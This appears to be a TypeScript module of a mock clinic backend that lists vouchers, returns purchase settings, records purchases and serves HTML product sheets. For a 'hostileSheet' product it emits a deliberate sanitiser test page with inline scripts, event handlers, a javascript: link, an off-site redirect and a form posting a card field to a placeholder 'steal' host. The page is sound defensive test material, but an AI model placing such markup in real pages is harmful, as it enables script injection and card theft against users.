/*
 * Serves what a client holds and can buy at a clinic: vouchers, purchase settings and HTML product
 * sheets. It works on the shared fixtures; completePurchase appends to the voucher array that
 * c1061 filters, so a purchase appears in the next listing. The two data commands reject bad input
 * by throwing through the shared helpers, while c3001 answers its own failures with HTML pages
 * that carry a status.
 */
import type { DemoFixtures } from '../fixtures';
import type { ProductFixture, ShopFixture } from '../fixtures/treatments';
import { PAYMENT_PAGE_PATH } from '../payment-page';
import { HtmlReply } from '../protocol';
import {
  clientEnvelope,
  findClient,
  findClinic,
  findCompany,
  pictureUrl,
  requireOneOf,
  requireValue,
} from './shared';
import type { CommandContext, CommandGroup } from './types';

/**
 * The ampersand must be replaced first; otherwise "<" would become "&lt;" and then "&amp;lt;".
 * Quotes are replaced too, because the result is also placed inside attributes such as alt.
 */
function escapeHtml(text: string): string {
  return text
    .replace(/&/g, '&amp;')
    .replace(/</g, '&lt;')
    .replace(/>/g, '&gt;')
    .replace(/"/g, '&quot;')
    .replace(/'/g, '&#39;');
}

/** Prices as the sheets print them: two decimals, comma, symbol after. */
function sheetPrice(value: number): string {
  // 12.5 gives "12,50 €". Thousands are not grouped, so 1234.5 gives "1234,50 €".
  return `${value.toFixed(2).replace('.', ',')} €`;
}

/** The shop of a clinic; a clinic without one sells nothing and asks nothing. */
export function findShop(
  fixtures: DemoFixtures,
  systemKey: string,
  clinicId: string,
): ShopFixture | undefined {
  return fixtures.treatments.shops.find(
    (shop) => shop.systemKey === systemKey && shop.clinicId === clinicId,
  );
}

/**
 * Points are left out of the row when null, while 0 points are still sent. The promoted price goes
 * out as stored, with its special values "0" and "-1" (see sheetOf) left for the receiver to
 * interpret.
 */
function productRow(product: ProductFixture): Record<string, unknown> {
  return {
    ProductId: product.id,
    ProductFamilyId: product.familyId,
    ProductDesc: product.name,
    ProductType: 'B',
    ProductPrice: product.price,
    ProductPromotedPrice: product.promotedPrice,
    ...(product.points === null ? {} : { ProductPoints: product.points }),
    CurrencyFormat: '#,##0.00',
    CurrencySymbol: '€',
    CurrencySymbolPosition: 'R',
  };
}

/** The sheet of a product: a small page with a picture, a description and the price. */
function sheetOf(context: CommandContext, product: ProductFixture): string {
  const picture = pictureUrl(context, product.picture);
  // A promoted price of "0" means no promotion and "-1" means free; other texts are read as the
  // amount. With a price of 40, "0" prints "40,00 €", "30" prints 40,00 € struck through followed
  // by "30,00 €", and "-1" prints the struck price followed by "0,00 €".
  const price =
    product.promotedPrice === '0'
      ? sheetPrice(product.price)
      : `<s>${sheetPrice(product.price)}</s> <strong>${sheetPrice(
          product.promotedPrice === '-1' ? 0 : Number(product.promotedPrice),
        )}</strong>`;
  // The scripts, event handlers and script link below all set window.__sheetRan, so one flag tells
  // whether markup from the sheet was executed.
  if (product.hostileSheet) {
    // Everything a sanitiser must take out, around a sheet that must still read well.
    return [
      '<!doctype html><html><head><meta http-equiv="refresh" content="0;url=https://example.invalid/">',
      '<base href="https://example.invalid/"><script>window.__sheetRan = true;</script></head><body>',
      `<h2 data-testid="sheet-title">${escapeHtml(product.name)}</h2>`,
      `<img src="${picture}" alt="${escapeHtml(product.name)}" onerror="window.__sheetRan = true" onload="window.__sheetRan = true">`,
      `<p onclick="window.__sheetRan = true">${escapeHtml(product.description)}</p>`,
      '<iframe src="https://example.invalid/frame" title="frame"></iframe>',
      '<object data="https://example.invalid/object"></object>',
      '<form action="https://example.invalid/steal"><input name="card"><button>Enviar</button></form>',
      '<p><a href="javascript:window.__sheetRan = true" data-testid="sheet-script-link">Ver condiciones</a></p>',
      '<svg><script>window.__sheetRan = true;</script></svg>',
      `<p class="price">Precio: ${price}</p>`,
      '</body></html>',
    ].join('\n');
  }
  return [
    '<!doctype html><html><head><meta charset="utf-8"></head><body>',
    `<h2 data-testid="sheet-title">${escapeHtml(product.name)}</h2>`,
    `<img src="${picture}" alt="${escapeHtml(product.name)}" style="max-width: 100%">`,
    `<p>${escapeHtml(product.description)}</p>`,
    `<p class="price"><b>Precio:</b> ${price}</p>`,
    '</body></html>',
  ].join('\n');
}

/**
 * Puts the status both in the visible heading and in the reply, so the two agree.
 */
function errorPage(status: number, text: string): HtmlReply {
  return new HtmlReply(
    `<!doctype html><html><body><h1>${status}</h1><p>${escapeHtml(text)}</p></body></html>`,
    status,
  );
}

/** What a paid purchase adds: one voucher per product, with all its sessions. */
export interface PurchaseRequest {
  systemKey: string;
  token: string;
  clinicId: string;
  /** Product ids joined by ",". */
  products: string;
}

/**
 * Records a paid purchase: each product of the clinic's shop becomes a new voucher of the
 * client. Unknown products are skipped; the number of vouchers added is returned.
 */
export function completePurchase(fixtures: DemoFixtures, purchase: PurchaseRequest): number {
  const shop = findShop(fixtures, purchase.systemKey, purchase.clinicId);
  const client = fixtures.clients.find(
    (candidate) => candidate.token === purchase.token && candidate.systemKey === purchase.systemKey,
  );
  // An unknown shop or client yields 0 instead of an error, and nothing is stored.
  if (shop === undefined || client === undefined) {
    return 0;
  }
  let added = 0;
  // Ids are matched exactly, without trimming, and repeats count: "A1,A1" adds two vouchers when
  // A1 is sold here.
  for (const id of purchase.products.split(',')) {
    const product = shop.products.find((candidate) => candidate.id === id);
    if (product === undefined) {
      continue;
    }
    // The counter lives in the fixtures and advances only for a product that was found. At 12, the
    // voucher gets id 12 and ticket "T-12", and the next one gets 13.
    const voucherId = fixtures.treatments.nextVoucherId++;
    fixtures.treatments.vouchers.push({
      id: voucherId,
      ticketId: `T-${voucherId}`,
      token: client.token,
      systemKey: purchase.systemKey,
      clinicId: purchase.clinicId,
      name: product.name,
      productId: product.id,
      available: product.sessions,
      initial: product.sessions,
    });
    added += 1;
  }
  return added;
}

/** The vouchers, the purchase settings and the product sheets. */
export const treatmentCommands: CommandGroup = {
  /** The signed-in client's vouchers at a clinic. */
  c1061: (context) => {
    // All three parameters are read before any lookup, so a missing one is reported ahead of an
    // unknown company, clinic or client.
    const systemKey = requireValue(context, 'SystemKey');
    const token = requireValue(context, 'ClientToken');
    const clinicId = requireValue(context, 'ClinicID');
    findCompany(context, systemKey);
    findClinic(context, systemKey, clinicId);
    const client = findClient(context, systemKey, token);
    // The token alone is not enough: vouchers the client holds at other clinics are left out.
    const vouchers = context.fixtures.treatments.vouchers.filter(
      (voucher) =>
        voucher.token === token && voucher.systemKey === systemKey && voucher.clinicId === clinicId,
    );
    return {
      ...clientEnvelope(client),
      Vouchers: vouchers.map((voucher) => ({
        VoucherId: voucher.id,
        TicketGID: voucher.ticketId,
        VoucherName: voucher.name,
        VoucherProductSourceId: voucher.productId,
        VoucherAvailable: voucher.available,
        VoucherInitial: voucher.initial,
      })),
    };
  },

  /** The purchase settings: shipping, products, pay methods and families. */
  c2001: (context) => {
    const systemKey = requireValue(context, 'SystemKey');
    const token = requireValue(context, 'ClientToken');
    const clinicId = requireValue(context, 'ClinicID');
    // These must be sent as the literal text "undefined". Leaving one out is reported as missing,
    // and any other text as invalid.
    for (const name of ['Products', 'PayMethodID', 'Url']) {
      requireOneOf(context, name, ['undefined']);
    }
    findCompany(context, systemKey);
    findClinic(context, systemKey, clinicId);
    const client = findClient(context, systemKey, token);
    const shop = findShop(context.fixtures, systemKey, clinicId);
    // A clinic without a shop is a normal case: the reply keeps the same keys, with empty lists
    // and shipping off.
    if (shop === undefined) {
      return {
        ...clientEnvelope(client),
        Shipping: { ShippingEnabled: 0, ShippingAddress: '' },
        Products: [],
        PayMethods: [],
        Families: [],
      };
    }
    // With shipping 0 the address is blank. Otherwise the shop's own address wins, and the
    // client's address is used when the shop has none.
    const address = shop.shipping === 0 ? '' : shop.shippingAddress || client.address;
    // The pay methods share this one page and differ in their id, name and OK and ERR addresses.
    const page = `${context.origin}${PAYMENT_PAGE_PATH}`;
    return {
      ...clientEnvelope(client),
      Shipping: { ShippingEnabled: shop.shipping, ShippingAddress: address },
      Products: shop.products.map(productRow),
      PayMethods: shop.payMethods.map((method) => ({
        PayMethodID: method.id,
        PayMethodName: method.name,
        PayMethodLogo: '',
        PayMethodURL: page,
        PayMethodURL_OK: method.ok,
        PayMethodURL_ERR: method.err,
      })),
      Families: shop.families.map((family) => ({ FamilyId: family.id, FamilyName: family.name })),
    };
  },

  /** A product's sheet: an HTML page, or an error page with its status. */
  c3001: (context) => {
    // Absent parameters become empty text instead of throwing, so they end in the 403 or 404 page
    // below when nothing matches.
    const systemKey = context.value('SystemKey') ?? '';
    const clinicId = context.value('ClinicID') ?? '';
    const productId = context.value('ProductID') ?? '';
    const token = context.value('ClientToken') ?? '';
    const client = context.fixtures.clients.find(
      (candidate) => candidate.token === token && candidate.systemKey === systemKey,
    );
    // Checked before the product, so an invalid session gets 403 whether or not the product
    // exists.
    if (client === undefined) {
      return errorPage(403, 'La sesión no es válida.');
    }
    // A clinic without a shop and a product the shop does not sell both give undefined, and so the
    // same 404 page.
    const product = findShop(context.fixtures, systemKey, clinicId)?.products.find(
      (candidate) => candidate.id === productId,
    );
    if (product === undefined) {
      return errorPage(404, 'El producto no existe.');
    }
    return new HtmlReply(sheetOf(context, product));
  },
};
